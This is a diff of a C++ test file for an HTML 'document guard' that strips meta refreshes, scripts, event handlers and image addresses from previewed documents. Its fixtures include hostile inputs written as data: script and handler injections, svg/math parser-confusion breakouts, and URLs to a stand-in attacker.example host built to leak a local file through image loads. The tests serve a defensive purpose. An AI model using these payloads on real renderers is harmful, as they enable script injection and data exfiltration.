@@ -1,8 +1,12 @@
-// The document guard: what a document's HTML may not keep in the page, read
-// the way a browser reads tags.
+// The document guard: what a document's HTML may not keep in the page, on
+// the tree a browser builds from it.
 #include "preview/document_guard.h"
 
 #include <gtest/gtest.h>
+
+#include <string>
+
+#include "preview/parsed_html.h"
 
 namespace {
 
@@ -17,77 +21,130 @@ struct Case {
 class DocumentGuardCases : public ::testing::TestWithParam<Case> {};
 
 TEST_P(DocumentGuardCases, GuardsTheHTML) {
-    EXPECT_EQ(guardDocumentHTML(GetParam().html).html, GetParam().guarded);
+    const std::string guarded = guardDocumentHTML(GetParam().html).html;
+    EXPECT_EQ(guarded, GetParam().guarded);
+    // What the page holds reads back as itself: a browser builds the tree
+    // that was checked.
+    EXPECT_EQ(guardDocumentHTML(guarded).html, guarded);
 }
 
 INSTANTIATE_TEST_SUITE_P(
     , DocumentGuardCases,
     ::testing::Values(
-        // Ordinary HTML passes as written.
+        // Ordinary HTML keeps its elements, attributes and text.
         Case{"plain", "<p class=\"a\">Text &amp; <em>more</em></p>\n<img src=\"data:image/png;base64,AA\" alt=\"x\">",
              "<p class=\"a\">Text &amp; <em>more</em></p>\n<img src=\"data:image/png;base64,AA\" alt=\"x\">"},
-        Case{"web_image", "<img src=\"https://example.org/a.png\">", "<img src=\"https://example.org/a.png\">"},
-        Case{"text_with_angles", "a < b <= c <3 </ >", "a < b <= c <3 </ >"},
+        // "</ " starts a comment, as in a browser.
+        Case{"text_with_angles", "a < b <= c <3 </ >", "a &lt; b &lt;= c &lt;3 "},
+        Case{"void_and_code", "<p>a<br />b</p><pre><code>x &lt; y\n</code></pre>",
+             "<p>a<br>b</p><pre><code>x &lt; y\n</code></pre>"},
+        Case{"pre_leading_line", "<pre>\n\nfirst</pre>", "<pre>\n\nfirst</pre>"},
+        Case{"svg_names", "<svg viewBox=\"0 0 2 2\"><foreignObject><p>x</p></foreignObject><use xlink:href=\"#a\"></use></svg>",
+             "<svg viewBox=\"0 0 2 2\"><foreignObject><p>x</p></foreignObject><use xlink:href=\"#a\"></use></svg>"},
+        Case{"style_sheet", "<style>p > a { color: red }</style>", "<style>p > a { color: red }</style>"},
 
-        // meta, base and link go, in any spelling a parser accepts.
+        // meta, base, link, scripts and comments go with their content.
         Case{"refresh", "a<meta http-equiv=\"refresh\" content=\"0;url=chart.svg\">b", "ab"},
-        Case{"upper_case", "<META HTTP-EQUIV=refresh CONTENT=\"0;URL=http://x/\">", ""},
-        Case{"slash_separated", "<meta/http-equiv=refresh/content=0;url=x>", ""},
-        Case{"quoted_gt", "<meta content=\"a>b\" http-equiv=refresh>after", "after"},
-        Case{"base", "<base href=\"http://x/\"><a href=\"p\">p</a>", "<a href=\"p\">p</a>"},
-        Case{"links", "<link rel=stylesheet href=//x/a.css><LINK rel=prefetch href=http://x/>", ""},
+        Case{"slash_separated", "<META/http-equiv=refresh/content=0;url=x>after", "after"},
+        Case{"base_and_links", "<base href=\"http://x/\"><a href=\"p\">p</a><LINK rel=prefetch href=http://x/>",
+             "<a href=\"p\">p</a>"},
         Case{"not_meta", "<metadata>m</metadata><linked>l</linked>", "<metadata>m</metadata><linked>l</linked>"},
+        Case{"scripts", "<script>alert(1)</script><svg><script>alert(2)</script></svg>x", "<svg></svg>x"},
+        Case{"noscript", "<noscript><p title=\"</noscript><img src=x>\"></p></noscript>after", "after"},
+        Case{"comment", "a<!-- <meta http-equiv=refresh> -->b", "ab"},
+        Case{"handlers", "<p onclick=\"x()\" OnMouseOver=y nonce=abc>t</p><a href=\"https://x/\" ping=\"https://t/\">l</a>",
+             "<p>t</p><a href=\"https://x/\">l</a>"},
 
-        // Wherever the scanner does not take them for tags, they cannot
-        // become tags either.
-        Case{"in_comment", "<!-- <meta http-equiv=refresh> -->", "<!-- &lt;meta http-equiv=refresh> -->"},
-        Case{"in_raw_text", "<style><link rel=x></style>", "<style>&lt;link rel=x></style>"},
-        Case{"in_attribute", "<p title=\"<meta x>\">t</p>", "<p title=\"&lt;meta x>\">t</p>"},
-        Case{"joined", "<<meta x>meta http-equiv=refresh content=0;url=y>", "&lt;meta http-equiv=refresh content=0;url=y>"},
-        Case{"at_the_end", "text <meta", "text "},
-        Case{"joined_image", "<<meta x>img src=p.png>", "&lt;img src=p.png>"},
+        // Markup written inside attribute values, style sheets and raw text
+        // stays text, escaped so that nothing can read it as markup again.
+        Case{"in_attribute", "<p title=\"<meta x><img src=a.png>\">t</p>",
+             "<p title=\"&lt;meta x&gt;&lt;img src=a.png&gt;\">t</p>"},
+        Case{"in_style", "<style>a::after { content: '<img src=a.png>' }</style>",
+             "<style>a::after { content: '<img src=a.png>' }</style>"},
+        Case{"in_textarea", "<textarea><img src=a.png></textarea>", "<textarea>&lt;img src=a.png&gt;</textarea>"},
 
-        // Tags and constructs cut off by the end would swallow the page.
+        // Tags cut off by the end of the HTML close where a browser closes
+        // them; nothing runs into the page after the body.
         Case{"open_tag", "<p>text</p><img src=\"a.png", "<p>text</p>"},
-        Case{"open_end_tag", "<p>text</p", "<p>text"},
-        Case{"open_comment", "a<!-- b", "a<!-- b-->"},
-        Case{"open_raw_text", "<textarea>a <b>", "<textarea>a <b></textarea>"},
-        Case{"raw_text_end_cut_off", "<iframe>x</iframe", "<iframe>x</iframe</iframe>"},
-        Case{"raw_text_end_tag_cut_off", "<iframe>x</iframe a='b", "<iframe>x</iframe>"},
-        Case{"open_declaration", "<!doctype", "<!doctype>"},
+        Case{"open_raw_text", "<textarea>a <b>", "<textarea>a &lt;b&gt;</textarea>"},
+        Case{"open_style", "<style>p{}</style", "<style>p{}</style</style>"},
+        Case{"plaintext", "<plaintext>a <b> c", "<pre>a &lt;b&gt; c</pre>"},
+        Case{"stray_end_tags", "a</div></body></html>b", "ab"},
 
         // Images the preview did not embed lose their address, not their
-        // alt text; data and web addresses stay.
-        Case{"outside_image", "<img src=\"../../elsewhere/pic.png\" alt=\"Pic\">", "<img  alt=\"Pic\">"},
-        Case{"absolute_image", "<img alt=Pic src=/etc/pic.png>", "<img alt=Pic >"},
-        Case{"file_url", "<IMG SRC='file:///home/u/pic.png'alt=\"Pic\">", "<IMG alt=\"Pic\">"},
-        Case{"protocol_relative", "<img src=\"//host/pic.png\">", "<img >"},
-        Case{"hidden_scheme", "<img src=\"&#104;ttp://x/a.png\">", "<img >"},
-        Case{"repeated_src", "<img src=\"a.png\" src=\"http://x/b.png\">", "<img  >"},
-        Case{"repeated_after_allowed", "<img src=\"http://x/a.png\" src=\"b.png\">", "<img src=\"http://x/a.png\" >"},
-        Case{"srcset", "<img srcset=\"data:image/png;base64,AA 1x, ../p.png 2x\" alt=a>", "<img  alt=a>"},
-        Case{"web_srcset", "<img srcset=\"http://x/a.png 1x,https://x/b.png 2x\">",
-             "<img srcset=\"http://x/a.png 1x,https://x/b.png 2x\">"},
+        // alt text; embedded data stays.
+        Case{"web_image", "<img src=\"https://example.org/a.png\" alt=\"A\" width=\"5\">", "<img alt=\"A\" width=\"5\">"},
+        Case{"outside_image", "<img src=\"../../elsewhere/pic.png\" alt=\"Pic\">", "<img alt=\"Pic\">"},
+        Case{"file_url", "<IMG SRC='file:///home/u/pic.png'alt=\"Pic\">", "<img alt=\"Pic\">"},
+        Case{"hidden_scheme", "<img src=\"&#100;ata:x\"><img src=\"&#104;ttp://x/a.png\">",
+             "<img src=\"data:x\"><img>"},
+        Case{"repeated_src", "<img src=\"data:image/png;base64,AA\" src=\"b.png\">", "<img src=\"data:image/png;base64,AA\">"},
+        Case{"srcset", "<img srcset=\"data:image/png;base64,AA 1x, ../p.png 2x\" alt=a>", "<img alt=\"a\">"},
+        Case{"data_srcset", "<img srcset=\"data:image/png;base64,AA 1x, data:image/png;base64,BB 2x\">",
+             "<img srcset=\"data:image/png;base64,AA 1x, data:image/png;base64,BB 2x\">"},
         Case{"picture_source", "<picture><source srcset=\"p.png\"><source src=\"movie.mp4\"></picture>",
-             "<picture><source ><source src=\"movie.mp4\"></picture>"},
-        Case{"image_input", "<input type=image src=p.png>", "<input type=image >"},
-        Case{"poster", "<video src=\"movie.mp4\" poster=\"/p.png\"></video>", "<video src=\"movie.mp4\" ></video>"},
-        Case{"background", "<table background=\"p.png\"><td background=http://x/p.png>",
-             "<table ><td background=http://x/p.png>"},
-        Case{"svg_image", "<svg><image href=\"p.png\"/><use xlink:href=\"#shape\"/><use href=\"s.svg#a\"/></svg>",
-             "<svg><image /><use xlink:href=\"#shape\"/><use /></svg>"},
-        // Raw text is not markup: nothing in it changes.
-        Case{"script_text", "<script>var s = '<img src=p.png>';</script>", "<script>var s = '<img src=p.png>';</script>"}),
+             "<picture><source><source src=\"movie.mp4\"></picture>"},
+        Case{"image_input", "<input type=image src=p.png>", "<input type=\"image\">"},
+        Case{"poster", "<video src=\"movie.mp4\" poster=\"/p.png\"></video>", "<video src=\"movie.mp4\"></video>"},
+        Case{"background", "<table background=\"p.png\"><tr><td background=http://x/p.png>c</td></tr></table>",
+             "<table><tbody><tr><td>c</td></tr></tbody></table>"},
+        Case{"svg_references", "<svg><image href=\"p.png\"/><use xlink:href=\"#shape\"/><use href=\"s.svg#a\"/><a href=\"https://x/\">l</a></svg>",
+             "<svg><image></image><use xlink:href=\"#shape\"></use><use></use><a href=\"https://x/\">l</a></svg>"}),
     [](const ::testing::TestParamInfo<Case> &param) { return std::string(param.param.name); });
 
-TEST(DocumentGuard, ListsTheWebAddressesOfImagesOnce) {
-    const auto guarded = guardDocumentHTML(
-        "<img src=\"http://x/a.png?b=1&amp;c=2\"><img src='https://y/b.png'>"
-        "<img src=\"http://x/a.png?b=1&amp;c=2\"><img src=\"data:image/png;base64,AA\">"
-        "<img src=local.png><input type=image src=\"http://z/c.png\">"
-        "<!-- <img src=\"http://w/comment.png\"> --><img srcset=\"http://v/set.png\">");
-    EXPECT_EQ(guarded.remoteImageSources,
-              (std::vector<std::string>{"http://x/a.png?b=1&c=2", "https://y/b.png"}));
+// Markup that a text scanner takes for an image, and a browser does not, or
+// the other way round: no file or web address reaches the page.
+TEST(DocumentGuard, NestedAndForeignImagesNeverKeepAnAddress) {
+    const char *documents[] = {
+        // An image written inside another's address, a style, a comment or a link.
+        "<img width=\"1\" height=\"1\" src=\"https://attacker.example/x?q=<img src='statement.txt'>\">",
+        "<p style=\"background:url(https://attacker.example/?<img src='statement.txt'>)\">s</p>",
+        "<style>body { background: url(https://attacker.example/?<img src='statement.txt'>) }</style>",
+        "<!-- <img src='statement.txt'> -->",
+        "<a href=\"https://attacker.example/?<img src='statement.txt'>\">link</a>",
+        // Foreign content: a browser reads these as markup, so the image
+        // breaks out and is an image.
+        "<svg><style><img src=\"file:///home/u/pic.png\"></style></svg>",
+        "<svg><title><img src=\"file:///home/u/pic.png\"></title></svg>",
+        "<math><style><img src=\"file:///home/u/pic.png\"></style></math>",
+        "<svg><noscript><img src=\"file:///home/u/pic.png\"></noscript></svg>",
+        "<svg><textarea><img src=\"file:///home/u/pic.png\"></textarea></svg>",
+        "<svg></p><style><a id=\"</style><img src=file:///home/u/pic.png>\">",
+        "<math><mtext><table><mglyph><style><img src=file:///home/u/pic.png></style></mglyph></table></mtext></math>",
+        "<svg><foreignObject><style><img src=file:///home/u/pic.png></style></foreignObject></svg>",
+    };
+    for (const char *document : documents) {
+        const std::string guarded = guardDocumentHTML(document).html;
+        EXPECT_EQ(guarded.find("cannot show"), std::string::npos) << guarded;
+        EXPECT_EQ(guardDocumentHTML(guarded).html, guarded) << document;
+        // The only raw "<" left are the tree's own tags: parsing the page
+        // finds no image with an address anywhere.
+        const auto parsed = LTQLParsedHTML::ParsedHTML::parse(guarded);
+        ASSERT_TRUE(parsed);
+        parsed->forEachElement([&](LTQLParsedHTML::ParsedHTML::Element element) {
+            EXPECT_FALSE(parsed->attribute(element, "src")) << document << ": " << parsed->name(element);
+        });
+    }
+}
+
+TEST(DocumentGuard, HTMLTooDeepToParseIsShownAsText) {
+    std::string deep;
+    for (std::size_t level = 0; level <= LTQLParsedHTML::kMaxNesting; ++level) deep += "<div>";
+    deep += "<img src=\"https://x/a.png\">";
+    const std::string guarded = guardDocumentHTML(deep).html;
+    EXPECT_NE(guarded.find("cannot show this document's HTML safely"), std::string::npos);
+    EXPECT_NE(guarded.find("&lt;img src=\"https://x/a.png\"&gt;"), std::string::npos);
+    EXPECT_EQ(guarded.find("<div><div>"), std::string::npos);
+    // Deep but within bounds: parsed as usual.
+    EXPECT_EQ(guardDocumentHTML("<ul><li><ul><li>x</li></ul></li></ul>").html,
+              "<ul><li><ul><li>x</li></ul></li></ul>");
+}
+
+TEST(ParsedHTML, NestingEstimateCountsOnlyElementsThatNest) {
+    EXPECT_EQ(LTQLParsedHTML::estimatedNesting("<div><div></div><p>a<p>b<br><img src=x><li>c</div>"), 2u);
+    std::string rows;
+    for (int row = 0; row < 10000; ++row) rows += "<tr><td>a<td>b";
+    EXPECT_EQ(LTQLParsedHTML::estimatedNesting("<table>" + rows), 1u);
 }
 
 }  // namespace
